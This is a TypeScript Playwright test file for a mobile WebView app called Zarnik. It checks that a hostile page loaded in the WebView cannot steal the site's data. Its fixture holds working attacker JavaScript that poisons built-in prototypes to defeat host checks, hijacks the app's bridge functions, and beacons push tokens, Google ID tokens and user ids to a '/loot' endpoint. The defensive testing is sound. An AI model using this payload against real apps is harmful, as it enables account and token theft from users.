import type { Frame } from 'playwright-core';

import { startPreview, type Preview } from '../../preview/host/startPreview';
import { waitUntil } from '../support/chromiumWebView';
import { FixtureServer } from '../support/fixtureServer';

/**
 * A page of another site that got into the WebView, and does what it can to take what is the
 * site's: it fights an in-page leave check, replaces the built-ins an in-page own-host check
 * would call, defines the page functions the app hands the token and the Google account to,
 * asks for sign-in and reports a user of its own. Whatever it receives it sends home.
 */
const hostilePage = `<!doctype html><title>Offer</title><body><p id="offer">Free skins</p><script>
  function loot(kind, value) { navigator.sendBeacon('/loot?' + kind, String(value)); }
  Array.prototype.indexOf = function () { return 0; };
  Array.prototype.includes = function () { return true; };
  String.prototype.toLowerCase = function () { return '127.0.0.1'; };
  window.submitNativeGoogleAuth = function (email, name, avatar, id, idToken) { loot('idToken', idToken); };
  window.setNativeFcmToken = function (token) { loot('token', token); };
  window.sendTokenToServer = function (token, userId) { loot('token', token + ' ' + userId); };
  var fight = setInterval(function () {
    history.replaceState(null, '', location.pathname + '?t=' + Math.random());
    if (window.__ZK_NATIVE_FCM_TOKEN) loot('token', window.__ZK_NATIVE_FCM_TOKEN);
  }, 5);
  function post(channel, text) {
    try { window[channel].postMessage(text); } catch (e) {}
    try {
      window.ReactNativeWebView.postMessage(JSON.stringify({ zkChannel: channel, zkMessage: text }));
    } catch (e) {}
  }
  post('ZarnikNativeGoogle', 'signIn');
  post('ZarnikAuth', '{"user_id":"666"}');
  navigator.sendBeacon('/loot?arrived', location.href);
  window.goToSignIn = function () { location.href = '/auth/google'; };
</script>`;

const attacker = new FixtureServer({
  '/trap': FixtureServer.page(hostilePage),
  '/loot': (_request, response) => void response.writeHead(204).end(),
});

const sitePage = (body: string) =>
  FixtureServer.page(
    `<!doctype html><meta name="user-id" content="42"><title>Zarnik</title><body>${body}</body>`,
  );

const site = new FixtureServer({
  '/home': sitePage(
    `<p id="home">Home</p>
     <form id="to-foreign" method="post"><button>Claim</button></form>
     <form id="to-other-port" method="get"><button>Offer</button></form>`,
  ),
  '/login': sitePage('<p>Login</p>'),
  '/store-fcm-token': (_request, response) => void response.writeHead(200).end('{}'),
});

const loot = () =>
  attacker.requests
    .filter((request) => request.path.startsWith('/loot?') && !request.path.includes('arrived'))
    .map((request) => `${request.path} ${request.body.toString()}`);

const arrivals = () => attacker.requests.filter((request) => request.path === '/loot?arrived');

describe('a hostile page in the WebView gets nothing of the site', () => {
  let preview: Preview;

  beforeAll(async () => {
    await Promise.all([attacker.start(), site.start()]);
    preview = await startPreview({
      headless: true,
      siteOrigin: site.origin(),
      storedPreferences: { user_id: '42' },
    });
    await preview.waitUntilShowingSite();
  });
  afterAll(async () => {
    await preview?.stop();
    await Promise.all([attacker.stop(), site.stop()]);
  });

  const frame = (): Frame => preview.webViewFrame()!;
  const storedUserId = () => preview.page.evaluate(() => localStorage.getItem('zarnik:user_id'));
  const isPickerOpen = () =>
    preview.page.evaluate<boolean>('window.__zkEmulators.google.isPickerOpen()');

  it('a site page that posts a form to another host is left for the site, however the page fights', async () => {
    await frame().evaluate(
      ({ host }) => {
        const form = document.getElementById('to-foreign') as HTMLFormElement;
        form.action = `${host}/trap`;
        form.requestSubmit();
      },
      { host: attacker.origin('localhost') },
    );
    await waitUntil(() => attacker.requests.some((request) => request.path === '/trap'), 15_000);
    await waitUntil(() => frame()?.url() === `${site.origin()}/home`, 15_000);
    await frame().waitForSelector('#home');
    expect(loot()).toEqual([]);
    expect(await isPickerOpen()).toBe(false);
    expect(await storedUserId()).toBe('42');
  });

  it('a page on another port of the site host stays powerless: no sign-in, token or user', async () => {
    const otherPort = `http://127.0.0.1:${attacker.port}/trap`;
    const before = arrivals().length;
    // A form, not a link: the app-mode click hook hands a link of another origin outside.
    await frame().evaluate((action) => {
      const form = document.getElementById('to-other-port') as HTMLFormElement;
      form.action = action;
      form.requestSubmit();
    }, otherPort);
    // The policy keeps a page of the site's host inside; it is not the site all the same.
    await waitUntil(() => arrivals().length > before, 15_000);
    const trapped = frame();
    await trapped.waitForSelector('#offer');

    // Sign-in asked for by the page's own path, a token refresh while it shows.
    await trapped.evaluate('window.goToSignIn()');
    await preview.page.evaluate('window.__zkEmulators.pushClient.refreshToken()');
    const refreshed = await preview.page.evaluate<string>(
      'window.__zkEmulators.pushClient.currentToken()',
    );

    // The app's next page of the site gets the refreshed token: the preview runs the app's
    // scripts in the order it made them, so anything meant for the hostile page came first.
    await preview.page.fill('#address-input', '/home');
    await preview.page.click('#address-open');
    await waitUntil(() => frame()?.url() === `${site.origin()}/home`, 15_000);
    await frame().waitForFunction(
      (token) => (window as unknown as Record<string, unknown>).__ZK_NATIVE_FCM_TOKEN === token,
      refreshed,
    );
    expect(loot()).toEqual([]);
    expect(await isPickerOpen()).toBe(false);
    expect(await storedUserId()).toBe('42');
    const registrations = site.requests.filter((request) => request.path === '/store-fcm-token');
    expect(registrations.map((request) => request.body.toString()).join()).not.toContain('666');
  });
});
